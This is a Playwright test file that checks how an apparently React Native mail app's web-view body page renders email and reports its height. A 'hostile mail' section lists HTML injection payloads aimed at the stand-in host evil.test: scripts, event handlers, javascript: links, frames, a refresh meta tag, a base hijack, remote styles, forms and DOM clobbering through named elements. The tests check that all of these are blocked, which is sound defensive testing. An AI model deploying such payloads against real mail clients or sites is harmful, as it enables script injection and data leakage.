// The body page in a real engine: headless Chromium, the engine of Android's web view, loads each
// page as the view does (no address of its own, the guard before the content, BODY_SCRIPT after
// the load, a bridge that records the posts) and every request the page makes is caught here and
// refused, so nothing leaves this machine. Run by `npm run test:browser`, not by jest.
import assert from "node:assert/strict";
import { existsSync, mkdirSync, mkdtempSync, rmSync } from "node:fs";
import { tmpdir } from "node:os";
import { delimiter, join } from "node:path";
import { after, before, describe, it } from "node:test";

import { chromium, type BrowserContext, type Page } from "playwright-core";

import { BODY_SCRIPT, GUARD_SCRIPT, bodyDocument, type BodyInput } from "./bodyDocument";

// mjml brings no types of its own.
// eslint-disable-next-line @typescript-eslint/no-require-imports
const mjml2html: (mjml: string, options?: object) => Promise<{ html: string; errors: unknown[] }> = require("mjml");

const WIDTH = 360;
const SHOTS = join(__dirname, "..", "..", "test-output", "mail-body");

/** The browser: CHROMIUM when set, else the first chromium on PATH. */
function chromiumPath(): string {
  if (process.env.CHROMIUM) return process.env.CHROMIUM;
  for (const dir of (process.env.PATH ?? "").split(delimiter)) {
    for (const name of ["chromium", "chromium-browser"]) {
      if (dir && existsSync(join(dir, name))) return join(dir, name);
    }
  }
  throw new Error("No chromium on PATH: install it (apt-get install -y chromium) or set CHROMIUM to its path");
}

let profile = "";
let context: BrowserContext;

before(async () => {
  profile = mkdtempSync(join(tmpdir(), "mail-body-"));
  context = await chromium.launchPersistentContext(profile, {
    executablePath: chromiumPath(),
    headless: true,
    // Chromium will not start sandboxed as root; everyone else keeps the sandbox.
    chromiumSandbox: process.getuid?.() !== 0,
    args: [
      "--disable-gpu",
      "--disable-quic",
      "--no-first-run",
      "--disable-background-networking",
      "--disable-component-update",
      "--disable-sync",
      // No name resolves, so even a request that got past the routes below reaches nobody.
      "--host-resolver-rules=MAP * ~NOTFOUND",
    ],
    viewport: { width: WIDTH, height: 20 },
  });
  // Every page has its own routes; this one catches whatever has none.
  await context.route("**/*", (route) => route.abort("blockedbyclient"));
});

after(async () => {
  await context?.close();
  if (profile) rmSync(profile, { recursive: true, force: true });
});

// A gray picture for every https image a page asks for, so the screenshots show where images sit.
const PICTURE =
  '<svg xmlns="http://www.w3.org/2000/svg" width="600" height="240"><rect width="600" height="240" fill="#9aa3ad"/></svg>';

interface Loaded {
  page: Page;
  /** What the page asked for, as "type url". */
  requests: string[];
  /** The main frame's navigations after the mail's own load. */
  navigations: string[];
  popups(): number;
  posts(): Promise<string[]>;
}

// The bridge the view gives, recording. A text, as the page gets it: tsx's helpers do not exist there.
const BRIDGE = `(function () {
  var posts = [];
  Object.defineProperty(window, "__posts", { value: posts });
  Object.defineProperty(window, "ReactNativeWebView", {
    value: Object.freeze({ postMessage: function (text) { posts.push(String(text)); } }),
  });
})();`;

type Recorded = Window & { __posts: string[]; ran?: unknown };

/** Loads a body page as the web view does, at the view's starting height. */
async function load(input: BodyInput, height = 20): Promise<Loaded> {
  const page = await context.newPage();
  await page.setViewportSize({ width: WIDTH, height });
  const requests: string[] = [];
  await page.route("**/*", async (route) => {
    const request = route.request();
    requests.push(`${request.resourceType()} ${request.url()}`);
    if (request.resourceType() === "image" && request.url().startsWith("https://")) {
      await route.fulfill({ contentType: "image/svg+xml", body: PICTURE });
    } else {
      await route.abort("blockedbyclient");
    }
  });
  let popups = 0;
  page.on("popup", () => popups++);
  // The recording bridge, then the guard, before any of the mail's content.
  await page.addInitScript(BRIDGE);
  await page.addInitScript(GUARD_SCRIPT);
  // A data address is a page without an address of its own, as the view's document is.
  const address = `data:text/html;charset=utf-8;base64,${Buffer.from(bodyDocument(input)).toString("base64")}`;
  await page.goto(address, { waitUntil: "load" });
  const navigations: string[] = [];
  page.on("framenavigated", (frame) => {
    if (frame === page.mainFrame()) navigations.push(frame.url());
  });
  assert.equal(await page.evaluate(BODY_SCRIPT), true);
  const posts = () => page.evaluate(() => [...(window as unknown as Recorded).__posts]);
  // The script posts at once, and its resize observer once more at its first look.
  await page.waitForFunction(() => (window as unknown as Recorded).__posts.length >= 2);
  return { page, requests, navigations, popups: () => popups, posts };
}

/** Two frames drawn: a resize has been laid out and its observer has run. */
function frames(page: Page): Promise<void> {
  return page.evaluate(() => new Promise<void>((done) => requestAnimationFrame(() => requestAnimationFrame(() => done()))));
}

/** The height the page posts when it lays out again in a view of the given height. */
async function postedAt(page: Page, height: number): Promise<number> {
  await page.setViewportSize({ width: WIDTH, height });
  await frames(page);
  return page.evaluate(() => {
    dispatchEvent(new Event("load"));
    const posts = (window as unknown as Recorded).__posts;
    return Number(posts[posts.length - 1]);
  });
}

/** How far the page's content reaches, read in a view 1 px high, and whether the body hides any. */
async function contentAt(page: Page, height: number): Promise<{ reach: number; hidden: number }> {
  await page.setViewportSize({ width: WIDTH, height });
  await frames(page);
  return page.evaluate(() => {
    const body = Object.getOwnPropertyDescriptor(Document.prototype, "body")!.get!.call(document) as HTMLElement;
    const html = Object.getOwnPropertyDescriptor(Document.prototype, "documentElement")!.get!.call(document) as HTMLElement;
    return { reach: html.scrollHeight, hidden: body.scrollHeight - body.clientHeight };
  });
}

/**
 * The height rule in a real layout: the page posts its content's height (body margins included),
 * the same number in a view of 20 px, of that height and of more, and in a view of that height the
 * body hides nothing and the last text shows.
 */
async function assertContentHeight(page: Page, last: string): Promise<number> {
  const first = await postedAt(page, 20);
  assert.ok(first > 20, `the page posted ${first}`);
  const { reach } = await contentAt(page, 1);
  assert.ok(reach <= first && reach >= first - 1, `the page posted ${first} for content ${reach} px high`);
  assert.equal(await postedAt(page, first + 240), first, "the post follows the view's height");
  assert.equal(await postedAt(page, first), first, "the post follows the view's height");
  const { hidden } = await contentAt(page, first);
  assert.ok(hidden <= 0, `the body hides ${hidden} px`);
  const box = await page.getByText(last, { exact: false }).last().boundingBox();
  assert.ok(box && box.height > 0 && box.y >= 0 && box.y + box.height <= first + 0.5, `"${last}" shows in the view`);
  return first;
}

function shotName(name: string): string {
  return join(SHOTS, `${name.replace(/[^a-z0-9]+/gi, "-").toLowerCase()}.png`);
}

// The server keeps a remote image's address out of src until the reader allows images.
function asServed(html: string): string {
  return html.split(' src="https://').join(' data-remote-src="https://');
}

async function fromMjml(mjml: string): Promise<string> {
  const { html, errors } = await mjml2html(mjml, { validationLevel: "strict" });
  assert.deepEqual(errors, []);
  return asServed(html);
}

const NEWSLETTER = `<mjml>
  <mj-head>
    <mj-title>Field notes, March</mj-title>
    <mj-preview>Three things we learnt this month</mj-preview>
  </mj-head>
  <mj-body background-color="#f1efe9">
    <mj-section background-color="#ffffff" padding="0">
      <mj-column><mj-image src="https://img.ostvale.test/hero.png" alt="The harbour at dawn" width="600px" padding="0" /></mj-column>
    </mj-section>
    <mj-section background-color="#ffffff">
      <mj-column>
        <mj-text font-size="24px" font-weight="700" color="#1d2b36">Field notes, March</mj-text>
        <mj-text font-size="16px" line-height="24px" color="#3b4650">The tide tables moved online this month, and
          with them the booking of berths. Here is what changed for crews who sail from the north quay.</mj-text>
        <mj-button background-color="#0b6e4f" href="https://news.ostvale.test/berths">Book a berth</mj-button>
      </mj-column>
    </mj-section>
    <mj-section background-color="#ffffff">
      <mj-column><mj-image src="https://img.ostvale.test/a.png" alt="Quay" /><mj-text>North quay: new lights along the pier.</mj-text></mj-column>
      <mj-column><mj-image src="https://img.ostvale.test/b.png" alt="Crane" /><mj-text>The crane is back in service.</mj-text></mj-column>
    </mj-section>
    <mj-section>
      <mj-column>
        <mj-text font-size="12px" color="#7a8088" align="center">You get this because you moor at Ostvale.
          <a href="https://news.ostvale.test/unsubscribe">Unsubscribe</a></mj-text>
      </mj-column>
    </mj-section>
  </mj-body>
</mjml>`;

const DARK_NEWSLETTER = `<mjml>
  <mj-body background-color="#14181e">
    <mj-section background-color="#14181e">
      <mj-column>
        <mj-text font-size="22px" color="#f5f5f5">Night shift schedule</mj-text>
        <mj-text color="#c9d1d9">Crews on the night shift start at 22:00 from next week. The gate code changes on Monday.</mj-text>
        <mj-divider border-color="#30363d" />
        <mj-text color="#8b949e" font-size="12px">Harbour office, north quay</mj-text>
      </mj-column>
    </mj-section>
  </mj-body>
</mjml>`;

// A hand-made template of the kind that fills the window: html and body as tall as the view, and
// margins of its own around a fixed 600 px table.
const ORDER_ROWS = Array.from(
  { length: 8 },
  (_, i) => `<tr><td style="padding:12px 24px;border-bottom:1px solid #eee">Rope, 12 mm, ${(i + 1) * 10} m</td><td align="right" style="padding:12px 24px">€ ${(i + 1) * 14},00</td></tr>`,
).join("");
const FILLS_THE_WINDOW = `<!DOCTYPE html><html><head><meta charset="utf-8"><title>Your order</title>
<style>html, body { height: 100% !important; } body { margin: 40px 0 !important; background: #eeeeee; font-family: Arial, sans-serif; }</style>
</head><body><table role="presentation" width="600" align="center" cellpadding="0" cellspacing="0" bgcolor="#ffffff" style="width:600px">
<tr><td colspan="2" style="padding:24px;font-size:22px">Thank you for your order</td></tr>${ORDER_ROWS}
<tr><td colspan="2" style="padding:24px;color:#777">Ostvale chandlery, order 20418</td></tr></table></body></html>`;

const PLAIN = `Hi team,

The <build> of Tuesday failed on the harbour machine; logs are at https://ci.ostvale.test/${"x".repeat(120)} for whoever wants them.

> quoted: can we move the meeting?

Thanks & regards,
Ana`;

const REPLY = "<p>Thanks, see you on the quay.</p><blockquote><p>Shall we meet at nine?</p></blockquote><p>Ana</p>";

interface Realistic {
  name: string;
  input: () => Promise<BodyInput>;
  /** A text near the end of the mail, which must show in the view. */
  last: string;
  /** What the page looks like: the html element's background, when set, or the body's zoom. */
  check?: (page: Page) => Promise<void>;
}

const bodyZoom = (page: Page) =>
  page.evaluate(() => {
    const body = Object.getOwnPropertyDescriptor(Document.prototype, "body")!.get!.call(document) as HTMLElement;
    return Number(getComputedStyle(body).zoom);
  });

const REALISTIC: Realistic[] = [
  { name: "an mjml newsletter, images on", input: async () => ({ html: await fromMjml(NEWSLETTER), images: true, dark: false }), last: "Unsubscribe" },
  { name: "an mjml newsletter, images off", input: async () => ({ html: await fromMjml(NEWSLETTER), images: false, dark: true }), last: "Unsubscribe" },
  {
    name: "a dark mjml mail",
    input: async () => ({ html: await fromMjml(DARK_NEWSLETTER), images: false, dark: false }),
    last: "Harbour office",
    check: async (page) => {
      const colour = await page.evaluate(() => getComputedStyle(document.documentElement).backgroundColor);
      assert.equal(colour, "rgb(20, 24, 30)");
    },
  },
  {
    name: "a template with html and body 100% high and its own body margins",
    input: async () => ({ html: FILLS_THE_WINDOW, images: false, dark: false }),
    last: "order 20418",
    // The 600 px table and the sheet's padding on either side.
    check: async (page) => assert.ok(Math.abs((await bodyZoom(page)) - WIDTH / (600 + 32)) < 1e-4),
  },
  { name: "plain text, light", input: async () => ({ text: PLAIN, images: false, dark: false }), last: "Ana" },
  { name: "plain text, dark", input: async () => ({ text: PLAIN, images: false, dark: true }), last: "Ana" },
  { name: "a short reply, light", input: async () => ({ html: REPLY, images: false, dark: false }), last: "Ana" },
  { name: "a short reply, dark", input: async () => ({ html: REPLY, images: false, dark: true }), last: "Ana" },
];

describe("realistic mail in the body page", () => {
  before(() => mkdirSync(SHOTS, { recursive: true }));

  for (const mail of REALISTIC) {
    it(`${mail.name}: shows its text and posts its content's height`, async () => {
      const input = await mail.input();
      const loaded = await load(input);
      const { page } = loaded;
      const height = await assertContentHeight(page, mail.last);
      await mail.check?.(page);
      for (const request of loaded.requests) {
        assert.ok(input.images && request.startsWith("image https://"), `the page asked for ${request}`);
      }
      assert.deepEqual(loaded.navigations, []);
      // What the app's screen shows behind a transparent page.
      const cdp = await context.newCDPSession(page);
      const behind = input.dark ? { r: 28, g: 28, b: 30, a: 1 } : { r: 255, g: 255, b: 255, a: 1 };
      await cdp.send("Emulation.setDefaultBackgroundColorOverride", { color: behind });
      await page.setViewportSize({ width: WIDTH, height });
      await page.screenshot({ path: shotName(mail.name) });
      await page.close();
    });
  }
});

// A block of the given height whose named elements shadow what a script reads of the document
// or of a form.
const tall = (named: string) => `<div style="height:307px;background:#eee">Top</div>${named}<p>Last line</p>`;

describe("named elements of the mail", () => {
  const cases: [string, string, number][] = [
    ["an image named body", tall('<img name="body" hidden>'), 1],
    ["a form named body", tall('<form name="body" hidden></form>'), 1],
    ["an image named documentElement", tall('<img name="documentElement" width="9000" hidden>'), 1],
    ["an image named documentElement in a mail 800 px wide", `<div style="width:800px">${tall('<img name="documentElement" hidden>')}</div>`, WIDTH / (800 + 32)],
    [
      "a form whose inputs shadow what the backdrop search reads",
      '<form style="background:#123"><input name="tagName"><input name="getBoundingClientRect"><input name="firstElementChild">' +
        '<input name="nextElementSibling"></form>' +
        tall('<img name="addEventListener" hidden><img name="getComputedStyle" hidden><img name="ReactNativeWebView" hidden>'),
      1,
    ],
  ];
  for (const [name, html, zoom] of cases) {
    it(`${name}: the page posts its content's height and fits its width`, async () => {
      // A style element puts the mail in paper mode, where the backdrop search runs too.
      const { page } = await load({ html: `<style>p{margin:8px 0}</style>${html}`, images: false, dark: false });
      await assertContentHeight(page, "Last line");
      assert.ok(Math.abs((await bodyZoom(page)) - zoom) < 1e-4, `zoom ${await bodyZoom(page)}`);
      await page.close();
    });
  }
});

// What each hostile mail tries; a script that runs marks the page and posts to the bridge.
const RUN = "window.ran=1;window.ReactNativeWebView.postMessage('ran')";
const HOSTILE: [string, string, string[]][] = [
  ["a script", `<p>Hi</p><script>${RUN}</script><script src="https://evil.test/x.js"></script>`, []],
  [
    "event handlers",
    `<img src="x" onerror="${RUN}"><svg onload="${RUN}"></svg><details open ontoggle="${RUN}"><summary>s</summary></details>` +
      `<body onload="${RUN}"><p id="tap" onclick="${RUN}">Tap</p>`,
    ["#tap"],
  ],
  [
    "javascript: links",
    `<a id="tap" href="javascript:${RUN}">Go</a><svg width="40" height="40"><a id="svg" href="javascript:${RUN}"><rect width="40" height="40"/></a></svg>`,
    ["#tap", "#svg"],
  ],
  [
    "frames",
    `<iframe src="https://evil.test/f"></iframe><iframe srcdoc="<script>parent.ran=1</script>"></iframe>` +
      `<iframe src="javascript:parent.ran=1"></iframe><frameset><frame src="https://evil.test/g"></frameset>`,
    [],
  ],
  ["objects", '<object data="https://evil.test/o.swf"></object><embed src="https://evil.test/e.swf"><video src="https://evil.test/v.mp4" autoplay></video>', []],
  [
    "refresh metas",
    '<meta http-equiv="refresh" content="0;url=https://evil.test/r"><me<meta>ta http-equiv=refresh content="0;url=javascript:window.ran=1"><p>Hi</p>',
    [],
  ],
  ["a base", '<base href="https://evil.test/"><img src="x.png"><a id="tap" href="page">Go</a>', ["#tap"]],
  [
    "links",
    '<link rel="prefetch" href="https://evil.test/p"><link rel="preconnect" href="https://evil.test"><link rel="dns-prefetch" href="https://evil.test">' +
      '<link rel="preload" as="image" href="https://evil.test/i.png"><link rel="stylesheet" href="https://evil.test/s.css">' +
      '<link rel="modulepreload" href="https://evil.test/m.js"><p>Hi</p>',
    [],
  ],
  [
    "CSS imports and remote styles",
    "<style>@import url(https://evil.test/a.css);@font-face{font-family:x;src:url(https://evil.test/f.woff)}" +
      "p{font-family:x;background:url(http://evil.test/plain.png)}</style><p>Hi</p>",
    [],
  ],
  [
    "forms",
    '<form action="https://evil.test/f" method="post"><input name="q" value="1"><button id="tap">Send</button></form>' +
      '<form action="https://evil.test/g"><button id="other" formaction="javascript:window.ran=1">Other</button></form>',
    ["#tap", "#other"],
  ],
  [
    "named elements",
    '<img name="body" hidden><form name="documentElement" hidden></form><img name="ReactNativeWebView" hidden><img name="open" hidden><p>Hi</p>',
    [],
  ],
];

/** The app's policy still holds: an image over http and a connection load nothing. */
async function assertPolicy(page: Page) {
  const outcome = await page.evaluate(async () => {
    const image = new Image();
    const seen = new Promise<string>((done) => {
      image.onload = () => done("loaded");
      image.onerror = () => done("refused");
    });
    image.src = "http://probe.test/p.png";
    document.documentElement.append(image);
    const connection = await fetch("https://probe.test/f").then(
      () => "answered",
      () => "refused",
    );
    return [await seen, connection];
  });
  assert.deepEqual(outcome, ["refused", "refused"]);
}

describe("hostile mail in the body page", () => {
  for (const [name, html, taps] of HOSTILE) {
    for (const images of [false, true]) {
      it(`${name}, images ${images ? "on" : "off"}: runs nothing, asks for nothing but https images, goes nowhere`, async () => {
        const loaded = await load({ html, images, dark: false });
        const { page } = loaded;
        for (const tap of taps) await page.locator(tap).first().click();
        await assertPolicy(page);
        // What a page does by itself, a prefetch among it, happens once its network is quiet.
        await page.waitForLoadState("networkidle");
        assert.equal(await page.evaluate(() => (window as unknown as Recorded).ran), undefined);
        const posts = await loaded.posts();
        assert.ok(!posts.includes("ran"), "a script of the mail posted");
        assert.ok(/^\d+$/.test(posts[0]), `the page posted ${posts[0]}`);
        for (const request of loaded.requests) {
          assert.ok(images && /^image https:\/\//.test(request), `the page asked for ${request}`);
        }
        assert.deepEqual(loaded.navigations, []);
        assert.equal(loaded.popups(), 0);
        await page.close();
      });
    }
  }
});

describe("a tap in the body page", () => {
  const cases: [string, string, string | null][] = [
    ["a link", '<a id="tap" href="https://x.test/a?b=1">Read more</a>', "open:https://x.test/a?b=1"],
    ["a link to a new window", '<a id="tap" href="mailto:ana@x.test" target="_blank">Write</a>', "open:mailto:ana@x.test"],
    ["a link inside a declared open shadow tree", '<div id="tap"><template shadowrootmode="open"><a href="https://x.test/s" style="display:block">Go</a></template></div>', "open:https://x.test/s"],
    ["an image map's area", '<img id="tap" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="60" height="60" usemap="#m"><map name="m"><area shape="rect" coords="0,0,60,60" href="https://x.test/m"></map>', "open:https://x.test/m"],
    ["a form's button", '<form action="https://x.test/f" method="post"><button id="tap">Send</button></form>', "open:https://x.test/f"],
    ["a link without an address", '<a id="tap">Nothing</a>', null],
  ];
  for (const [name, html, asked] of cases) {
    it(`on ${name} asks the app and loads nothing`, async () => {
      const loaded = await load({ html, images: false, dark: false });
      const { page } = loaded;
      const before = await loaded.posts();
      await page.locator("#tap").click();
      await page.waitForLoadState("networkidle");
      const after = (await loaded.posts()).slice(before.length).filter((post) => !/^\d+$/.test(post));
      assert.deepEqual(after, asked ? [asked] : []);
      assert.deepEqual(loaded.requests, []);
      assert.deepEqual(loaded.navigations, []);
      assert.equal(loaded.popups(), 0);
      await page.close();
    });
  }

  it("on a new window asks the app, opens none and hands the page nothing", async () => {
    const loaded = await load({ html: "<p>Hi</p>", images: false, dark: false });
    const opened = await loaded.page.evaluate(() => window.open("https://x.test/w", "_blank") === null);
    assert.equal(opened, true);
    assert.deepEqual((await loaded.posts()).filter((post) => !/^\d+$/.test(post)), ["open:https://x.test/w"]);
    assert.equal(loaded.popups(), 0);
    await loaded.page.close();
  });
});
